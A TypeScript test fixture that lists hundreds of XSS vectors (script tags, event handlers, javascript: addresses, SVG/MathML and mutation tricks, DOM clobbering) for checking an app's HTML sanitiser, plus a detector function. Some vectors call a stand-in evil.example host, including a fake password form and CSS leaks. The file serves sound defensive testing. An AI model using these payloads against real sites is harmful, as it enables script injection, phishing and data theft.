// Hostile markup for the reader's sanitiser, in the manner of the published XSS cheat sheets: each vector
// tries to run `window.__velnariXss = '<name>'` (or simply to run anything at all) once it is in the page.
// Written for this app; grouped by the trick they use.

export interface HostileVector {
  /**
   * Group label and running number, such as "script tag 1", made by `named`. The numbers run on
   * across the groups, so the first event handler is "event handler 33", after the 32 script tags.
   */
  name: string;
  /**
   * The exact text handed to the parser. `unique` compares this field alone, so a change of case
   * or spacing makes a different vector.
   */
  html: string;
}

/**
 * Holds single quotes but no double quotes and no spaces, so it fits inside a double-quoted
 * attribute and also stands unquoted, as in `onerror=` followed directly by the payload. Adding a
 * space would cut the unquoted forms short, since an unquoted value ends at whitespace. The value
 * set is the same 'hit' wherever it is used, so the mark tells that something ran, not which
 * vector did it.
 */
const RUN = "window.__velnariXss='hit'";

/** Script tags in the shapes filters have missed. */
const scriptTags: string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<script src=//evil.example/x.js></script>`,
  `<script/src="data:,${RUN}"></script>`,
  `<script\tsrc="x"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>${RUN};//<</script>`,
  `<script>${RUN}//`,
  `<script type="module">${RUN}</script>`,
  `<script type="text/vbscript">MsgBox 1</script>`,
  `<script>/*</script><script>*/${RUN}</script>`,
  `<div><script>${RUN}</script></div>`,
  `<p>before</p><script>${RUN}</script><p>after</p>`,
  `<script\n>${RUN}</script\n>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><script href="data:,${RUN}"/></svg>`,
  `<svg><script xlink:href="data:,${RUN}"></script></svg>`,
  `<math><script>${RUN}</script></math>`,
  `<noscript><p title="</noscript><script>${RUN}</script>">`,
  `<template><script>${RUN}</script></template>`,
  `<xmp><script>${RUN}</script></xmp>`,
  `<plaintext><script>${RUN}</script>`,
  `<title><script>${RUN}</script></title>`,
  `<textarea><script>${RUN}</script></textarea>`,
  `<noembed><script>${RUN}</script></noembed>`,
  `<noframes><script>${RUN}</script></noframes>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<!--<script>${RUN}</script>-->`,
  `<!-- --!><script>${RUN}</script> -->`,
  `<![CDATA[<script>${RUN}</script>]]>`,
  `<?xml version="1.0"?><script>${RUN}</script>`,
];

/**
 * These 20 names are crossed with the first six entries of `handlerHosts`, giving 120 vectors, so
 * one more name here adds six. 'OnClIcK' stays beside 'onclick' because the HTML parser lowercases
 * attribute names while `unique` compares the raw text, so both survive as separate vectors.
 */
const handlers = [
  'onload',
  'onerror',
  'onclick',
  'onmouseover',
  'onfocus',
  'onblur',
  'onanimationstart',
  'onanimationend',
  'ontransitionend',
  'ontoggle',
  'onpointerdown',
  'ontouchstart',
  'onbegin',
  'onend',
  'onscroll',
  'onwheel',
  'onpageshow',
  'onbeforetoggle',
  'oncontentvisibilityautostatechange',
  'OnClIcK',
];

/**
 * Order matters here. `eventHandlers` cuts this list at index 6: the first six hosts take the
 * whole `handlers` list, and the other six take just four names, which adds 24 vectors. A host
 * inserted near the front pushes the sixth one over the cut and changes which pairs are made. The
 * table host places the handler on both the table and its cell.
 */
const handlerHosts = [
  (h: string) => `<div ${h}="${RUN}">x</div>`,
  (h: string) => `<img src=x ${h}="${RUN}">`,
  (h: string) => `<svg ${h}="${RUN}"><rect width="9" height="9"/></svg>`,
  (h: string) => `<body ${h}="${RUN}">`,
  (h: string) => `<video src=x ${h}="${RUN}"></video>`,
  (h: string) => `<audio src=x ${h}="${RUN}"></audio>`,
  (h: string) => `<details open ${h}="${RUN}"><summary>s</summary></details>`,
  (h: string) => `<a href="#x" ${h}="${RUN}">link</a>`,
  (h: string) => `<math ${h}="${RUN}"><mi>x</mi></math>`,
  (h: string) => `<table ${h}="${RUN}"><tr><td ${h}="${RUN}">c</td></tr></table>`,
  (h: string) => `<input autofocus ${h}="${RUN}">`,
  (h: string) => `<p style="animation:spin 1s" ${h}="${RUN}">p</p>`,
];

/** Event handlers on every kind of host, with the casing and spacing tricks. */
const eventHandlers: string[] = [
  ...handlers.flatMap((handler) => handlerHosts.slice(0, 6).map((host) => host(handler))),
  ...handlerHosts.slice(6).flatMap((host) => ['onclick', 'onfocus', 'ontoggle', 'onerror'].map((h) => host(h))),
  `<img src=x onerror=${RUN}>`,
  `<img src=x onerror  =  "${RUN}">`,
  `<img src=x onerror\n="${RUN}">`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x onerror="&#119;indow.__velnariXss='hit'">`,
  `<img """><script>${RUN}</script>">`,
  `<img src="x` + '`' + ` onerror=${RUN}>`,
  `<img src=x:x onerror=eval(atob('d2luZG93Ll9fdmVsbmFyaVhzcz0naGl0Jw=='))>`,
  `<svg/onload=${RUN}>`,
  `<svg><g onload="${RUN}"></g></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set onbegin="${RUN}" attributeName="x" to="1"/></svg>`,
  `<body onpageshow="${RUN}">`,
  `<marquee onstart="${RUN}">m</marquee>`,
  `<object onerror="${RUN}"></object>`,
  `<select autofocus onfocus="${RUN}"></select>`,
  `<textarea autofocus onfocus="${RUN}"></textarea>`,
  `<keygen autofocus onfocus="${RUN}">`,
  `<div contenteditable onfocus="${RUN}" autofocus>e</div>`,
  `<form><button formaction="javascript:${RUN}">go</button></form>`,
  `<isindex type=image src=1 onerror=${RUN}>`,
  `<div draggable="true" ondragstart="${RUN}">drag</div>`,
  `<details ontoggle="${RUN}" open>t</details>`,
  `<div popover id=p onbeforetoggle="${RUN}">p</div>`,
];

/**
 * Order matters here too. The first eight spellings go into all 18 entries of `urlHosts` (144
 * vectors), the remaining six into the first ten (60 vectors). The character references are left
 * for the HTML parser to decode, so a filter that looks at the raw text sees no `javascript:` in
 * them, while the parsed attribute does hold it. The tab in `java\tscript:` is a real tab
 * character, because the template literal resolves the escape.
 */
const schemes = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  `  javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java&#x09;script:${RUN}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`,
  `&#x6A;avascript&#x3A;${RUN}`,
  `javascript&colon;${RUN}`,
  `&#0000106avascript:${RUN}`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX192ZWxuYXJpWHNzPSdoaXQnPC9zY3JpcHQ+`,
  `data:image/svg+xml,<svg onload="${RUN}"/>`,
  `livescript:${RUN}`,
];

/**
 * Each function puts the address into one place that takes one. The first ten receive the whole
 * `schemes` list and the last eight receive just its first eight entries, so a new host belongs
 * before or after the tenth depending on how widely it should be tried. The video host uses the
 * address twice, for the poster and for the source.
 */
const urlHosts = [
  (u: string) => `<a href="${u}">a</a>`,
  (u: string) => `<a xlink:href="${u}">a</a>`,
  (u: string) => `<map><area href="${u}" shape=rect coords=0,0,9,9></map>`,
  (u: string) => `<svg><a href="${u}"><text y="9">t</text></a></svg>`,
  (u: string) => `<svg><a xlink:href="${u}"><rect width="9" height="9"/></a></svg>`,
  (u: string) => `<math href="${u}"><mi>x</mi></math>`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<embed src="${u}">`,
  (u: string) => `<object data="${u}"></object>`,
  (u: string) => `<form action="${u}"><input type=submit></form>`,
  (u: string) => `<video poster="${u}" src="${u}"></video>`,
  (u: string) => `<video><source src="${u}"></video>`,
  (u: string) => `<base href="${u}">`,
  (u: string) => `<link rel=stylesheet href="${u}">`,
  (u: string) => `<meta http-equiv="refresh" content="0;url=${u}">`,
  (u: string) => `<svg><image href="${u}" width="9" height="9"/></svg>`,
  (u: string) => `<svg><use href="${u}"/></svg>`,
  (u: string) => `<div style="background:url('${u}')">bg</div>`,
];

/** javascript:, vbscript: and data: addresses in every place an address goes, with the encoding tricks. */
const scriptAddresses: string[] = [
  ...schemes.slice(0, 8).flatMap((scheme) => urlHosts.map((host) => host(scheme))),
  ...schemes.slice(8).flatMap((scheme) => urlHosts.slice(0, 10).map((host) => host(scheme))),
];

/** SVG's own ways to run something. */
const svgTricks: string[] = [
  `<svg><animate attributeName="href" values="javascript:${RUN}" /><a><text y="9">x</text></a></svg>`,
  `<svg><a><animate attributeName="href" to="javascript:${RUN}" begin="0s"/><text y="9">x</text></a></svg>`,
  `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
  `<svg><a><set attributeName="xlink:href" to="javascript:${RUN}"/><circle r="9"/></a></svg>`,
  `<svg><foreignObject><iframe src="javascript:${RUN}"></iframe></foreignObject></svg>`,
  `<svg><foreignObject><body onload="${RUN}"></body></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${RUN}</handler></svg>`,
  `<svg><listener event="load" handler="#h"/><handler id="h">${RUN}</handler></svg>`,
  `<svg><style>@import url(javascript:${RUN});</style></svg>`,
  `<svg><style>*{background:url("https://evil.example/leak")}</style></svg>`,
  `<svg><desc><img src=x onerror="${RUN}"></desc></svg>`,
  `<svg><title><img src=x onerror="${RUN}"></title></svg>`,
  `<svg><feImage href="javascript:${RUN}"/></svg>`,
  `<svg><discard onbegin="${RUN}"/></svg>`,
  `<svg><script>${RUN}</script><rect width="10" height="10"/></svg>`,
  `<svg><iframe onload="${RUN}"></iframe></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><p><style><img src=x onerror=${RUN}></style></p></svg>`,
  `<svg><![CDATA[><img src=x onerror=${RUN}>]]></svg>`,
  `<svg><title><![CDATA[</title><img src=x onerror=${RUN}>]]></title></svg>`,
  `<svg><font-face-uri href="javascript:${RUN}"/></svg>`,
  `<svg><animatetransform onbegin="${RUN}"/></svg>`,
  `<svg><image href="x" onerror="${RUN}"/></svg>`,
];

/** MathML's ways in, and the namespace confusions between MathML, SVG and HTML. */
const mathTricks: string[] = [
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  `<math><mtext><h1><a><mglyph><svg><mtext><style><a title="</style><img src onerror=${RUN}>">`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${RUN}></annotation-xml></math>`,
  `<math><semantics><annotation-xml encoding="application/xhtml+xml"><script>${RUN}</script></annotation-xml></semantics></math>`,
  `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
  `<math><a xlink:href="javascript:${RUN}">x</a></math>`,
  `<math><mtext><img src=x onerror=${RUN}></mtext></math>`,
  `<math><style><img src=x onerror=${RUN}></style></math>`,
  `<math><mi><svg><style><img src=x onerror=${RUN}></style></svg></mi></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src='#' onerror='${RUN}'>">`,
];

/** Parser differentials: markup that reads one way now and another way if it were parsed again. */
const mutationShapes: string[] = [
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<listing>&lt;img src=1 onerror=${RUN}&gt;</listing>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<iframe><img src=x onerror=${RUN}></iframe>`,
  `<noembed><img src=x onerror=${RUN}></noembed>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<style><img src=x onerror=${RUN}></style>`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<table><style><img src=x onerror=${RUN}></style></table>`,
  `<table><tr><td><svg><desc><td><img src=x onerror=${RUN}></td></desc></svg></td></tr></table>`,
  `<select><template><img src=x onerror=${RUN}></template></select>`,
  `<select><style></select><img src=x onerror=${RUN}></style>`,
  `<a href="#"><svg><a><p><style><img src=x onerror=${RUN}></style></p></a></svg></a>`,
  `<div id="1"><form id="foobar"></form><button form="test" formaction="javascript:${RUN}">X</button></div>`,
  `<form><input name="attributes"><input name="innerHTML"></form>`,
  `<img name="getElementById"><img id="cookie"><img name="body">`,
  `<a id="__velnariXss" href="#">clobber</a><a id="__velnariXss" name="href" href="cid:${RUN}">`,
  `<form id="__velnariXss"><input name="toString"></form>`,
  `<embed id="Capacitor">`,
  `<a id="defaultView"></a><a id="location" href="javascript:${RUN}"></a>`,
  `<p id="__velnariFeedXss">p</p>`,
  `<object name="location"></object>`,
  `<img src=x id=x name=x onerror=${RUN}>`,
  `<img src="x" alt="\`\`><img src=x onerror=${RUN}>">`,
  `<div title="&lt;img src=x onerror=${RUN}&gt;">t</div>`,
  `<a href="#" title="</a><img src=x onerror=${RUN}>">t</a>`,
  `<p>&lt;script&gt;${RUN}&lt;/script&gt;</p>`,
  `<<img src=x onerror=${RUN}>>`,
  `<img src=x onerror=${RUN}//`,
  `<img src=x onerror="${RUN}"`,
  `<div<img src=x onerror=${RUN}>>`,
  `<a href=javascript&colon;${RUN}>x</a>`,
  `<a href="&#1;javascript:${RUN}">x</a>`,
  `<a href="\u0000javascript:${RUN}">x</a>`,
  `<a href="jav&#x0A;ascript:${RUN}">x</a>`,
  `<a href="jav\u2028ascript:${RUN}">x</a>`,
  `<a href="\u00A0javascript:${RUN}">x</a>`,
  `<a href="%6A%61%76%61%73%63%72%69%70%74:${RUN}">x</a>`,
  `<DIV STYLE="width: expression(${RUN});">e</DIV>`,
];

/** Style, refresh, frames, objects and forms: ways to act without script or to cover the app. */
const otherTricks: string[] = [
  `<style>body{display:none}</style>`,
  `<style>@import 'https://evil.example/x.css';</style>`,
  `<link rel="import" href="https://evil.example/x.html">`,
  `<div style="background-image:url(javascript:${RUN})">x</div>`,
  `<div style="behavior:url(x.htc)">x</div>`,
  `<div style="-moz-binding:url(https://evil.example/x.xml#x)">x</div>`,
  `<div style="width:expression(${RUN})">x</div>`,
  `<div style="background:url&#40;https://evil.example/track&#41;">x</div>`,
  `<div style="background:\\75 rl(https://evil.example/track)">x</div>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">cover</div>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<meta http-equiv="set-cookie" content="x=1">`,
  `<meta charset="x-imap4-modified-utf7">`,
  `<base href="https://evil.example/">`,
  `<iframe src="https://evil.example/"></iframe>`,
  `<iframe src="https://evil.example/" sandbox="allow-scripts allow-top-navigation"></iframe>`,
  `<frameset><frame src="javascript:${RUN}"></frameset>`,
  `<object data="https://evil.example/x.swf" type="application/x-shockwave-flash"></object>`,
  `<object><param name="src" value="javascript:${RUN}"></object>`,
  `<embed src="https://evil.example/x.swf" type="application/x-shockwave-flash">`,
  `<applet code="X.class"></applet>`,
  `<portal src="https://evil.example/"></portal>`,
  `<form action="https://evil.example/steal" method="post"><input name="password" type="password"><input type="submit" value="Log in"></form>`,
  `<form><input type="image" src="x" formaction="https://evil.example/"></form>`,
  `<button popovertarget="p">open</button><div id="p" popover>hidden</div>`,
  `<a href="https://evil.example/" target="_top">phish</a>`,
  `<a href="https://evil.example/" ping="https://evil.example/ping">ping</a>`,
  `<a href="blob:https://evil.example/x">blob</a>`,
  `<a href="file:///etc/passwd">file</a>`,
  `<a href="intent://scan/#Intent;scheme=zxing;end">intent</a>`,
  `<a href="market://details?id=evil">store</a>`,
  `<a href="zelvoraV3://rss_1691720426_1752e92bd6">builder link</a>`,
  `<div class="navigator-route MuiBackdrop-root">class clash</div>`,
  `<div data-shown="false" inert>data</div>`,
  `<img src="https://evil.example/track.gif" width=1 height=1>`,
  `<picture><source srcset="https://evil.example/x.jpg"><img src="x"></picture>`,
  `<blockquote><p>quoted</p><script>${RUN}</script></blockquote>`,
  `<video autoplay src="https://evil.example/x.mp4"></video>`,
  `<audio autoplay loop src="https://evil.example/x.mp3"></audio>`,
  `<dialog open><p>fake dialog</p></dialog>`,
  `<svg width="100000" height="100000" style="position:absolute;top:0;left:0"><rect width="100%" height="100%"/></svg>`,
  `<custom-element onclick="${RUN}">custom</custom-element>`,
  `<x onclick="${RUN}">x</x>`,
  `<div is="x-evil" onclick="${RUN}">is</div>`,
  `<html><head><script>${RUN}</script></head><body>b</body></html>`,
  `<body><script>${RUN}</script>`,
  `</body></html><script>${RUN}</script>`,
  `<h1 id="app-root">id clash</h1>`,
];

/**
 * Shared by all groups and never reset, so a name is fixed by how many vectors were numbered
 * before it. Inserting one in an early list renames everything after it.
 */
let counter = 0;
/**
 * Called in two steps: the group name first, which gives back the function that `map` then runs on
 * each text. The counter goes up at that second step, so numbers follow the order in which the
 * lists are spread into `HOSTILE_VECTORS`.
 */
const named = (group: string) => (html: string) => ({ name: `${group} ${++counter}`, html });

/**
 * Keeps the first vector of each text and drops later ones. Numbering has already happened by
 * then, so a dropped duplicate leaves a gap. For example, the markup starting with
 * `<svg></p><style>` stands in both `svgTricks` and `mutationShapes`: "svg 422" stays and
 * "mutation 442" is missing from the result. The search compares each vector with those from the
 * start of the list, a quadratic cost paid once, when the module loads.
 */
const unique = (vectors: HostileVector[]) =>
  vectors.filter((vector, index) => vectors.findIndex((other) => other.html === vector.html) === index);

/**
 * The order of the groups decides both the numbers and which group keeps a shared text. New
 * vectors added at the end of `otherTricks` leave the existing names alone. Not every vector sets
 * the mark on `window`: some fetch from elsewhere, cover the screen or take over an id, so a test
 * that looks at the mark alone would miss them. `findExecutable` covers such cases by inspecting
 * the parsed tree.
 */
export const HOSTILE_VECTORS: readonly HostileVector[] = unique([
  ...scriptTags.map(named('script tag')),
  ...eventHandlers.map(named('event handler')),
  ...scriptAddresses.map(named('script address')),
  ...svgTricks.map(named('svg')),
  ...mathTricks.map(named('mathml')),
  ...mutationShapes.map(named('mutation')),
  ...otherTricks.map(named('other')),
]);

/**
 * What in `root` could still run or act: elements, attributes and addresses the reader must never let
 * through. Self-contained, so browser tests can run it inside the page too.
 */
export function findExecutable(root: ParentNode): string[] {
  // Built inside the function rather than at module level, since a function carried into a browser
  // page takes no outer constants with it. Entries must be lower case, as they are compared with a
  // lowercased tag; that is why SVG's `foreignObject` is written `foreignobject`. The list also
  // holds elements that run nothing by themselves, such as `blockquote` and `picture`, which count
  // as findings all the same.
  const forbiddenElements = new Set([
    'script',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'applet',
    'param',
    'portal',
    'base',
    'link',
    'meta',
    'style',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'img',
    'picture',
    'noscript',
    'template',
    'foreignobject',
    'animate',
    'set',
    'use',
    'handler',
    'listener',
    'discard',
    'blockquote',
    'isindex',
    'keygen',
  ]);
  // Matched by name whatever the value, so even an empty `target` is reported. Entries must be
  // lower case.
  const forbiddenAttributes = new Set(['srcdoc', 'formaction', 'action', 'autoplay', 'ping', 'target', 'class', 'is']);
  // Not anchored, so the scheme is found anywhere in a value, and it is tried on every attribute,
  // not just on addresses: a title that contains `javascript:` is reported as well. It expects
  // lowercased text without whitespace. There is no `g` flag, so `test` keeps no position from one
  // call to the next.
  const scriptScheme = /(?:java|vb|live)script:|data:text\/html/;
  // One entry per broken rule, so a single attribute can add several: an `a` whose href is
  // `javascript:x` gives a script address and a live link. An empty array means that no rule was
  // broken.
  const found: string[] = [];
  // Visits the descendants in document order; `root` itself is not checked. The content of a
  // `template` lies in a separate fragment that this query does not enter, but the `template`
  // element is itself a finding.
  for (const element of root.querySelectorAll('*')) {
    // HTML elements already have lower-case local names, but SVG ones such as `foreignObject` keep
    // their capitals.
    const tag = element.localName.toLowerCase();
    // No `continue` follows, so the attributes of a forbidden element are still examined.
    if (forbiddenElements.has(tag)) found.push(`element <${tag}>`);
    // The parser has already decoded character references in these values, so `javascript&colon;`
    // arrives with a plain colon. `name` keeps its prefix, as in `xlink:href`.
    for (const { name, value } of Array.from(element.attributes)) {
      // Attributes on SVG elements or set through the DOM may hold capitals, and the sets above
      // are lower case.
      const lower = name.toLowerCase();
      // Browsers skip control characters and spaces inside a scheme; so does this check.
      // eslint-disable-next-line no-control-regex
      const squeezed = value.replace(/[\s\u0000-\u001f\u00a0\u2028\u2029]/g, '').toLowerCase();
      // Goes by prefix instead of a list, so event names that are absent from `handlers` are
      // caught too.
      if (lower.startsWith('on')) found.push(`handler ${name} on <${tag}>`);
      if (forbiddenAttributes.has(lower)) found.push(`attribute ${name} on <${tag}>`);
      // With whitespace removed, `java\tscript:x` has become `javascript:x` and matches.
      if (scriptScheme.test(squeezed)) found.push(`script address in ${name} of <${tag}>`);
      // Working on the squeezed text also catches `URL (`, which has become `url(`.
      if (lower === 'style' && /url\(|expression\(/.test(squeezed)) found.push(`style that fetches on <${tag}>`);
      // Browsers expose elements with an id, and some with a name, as properties of `window` or
      // `document`. An element with the id `__velnariXss` would make that mark look set although
      // no script ran, and others could shadow names that the app reads. The prefix keeps page
      // content out of those names. The raw value is compared, so the prefix must match in case.
      if ((lower === 'id' || lower === 'name') && !value.startsWith('user-content-'))
        found.push(`unprefixed ${name}="${value}" on <${tag}>`);
      // Covers `href` and `xlink:href` on `a` and `area`. Just in-page addresses starting with `#`
      // pass, so an ordinary https address and an empty one are both findings.
      if (/^(?:xlink:)?href$/.test(lower) && (tag === 'a' || tag === 'area') && !value.startsWith('#'))
        found.push(`live link ${value} on <${tag}>`);
    }
  }
  return found;
}
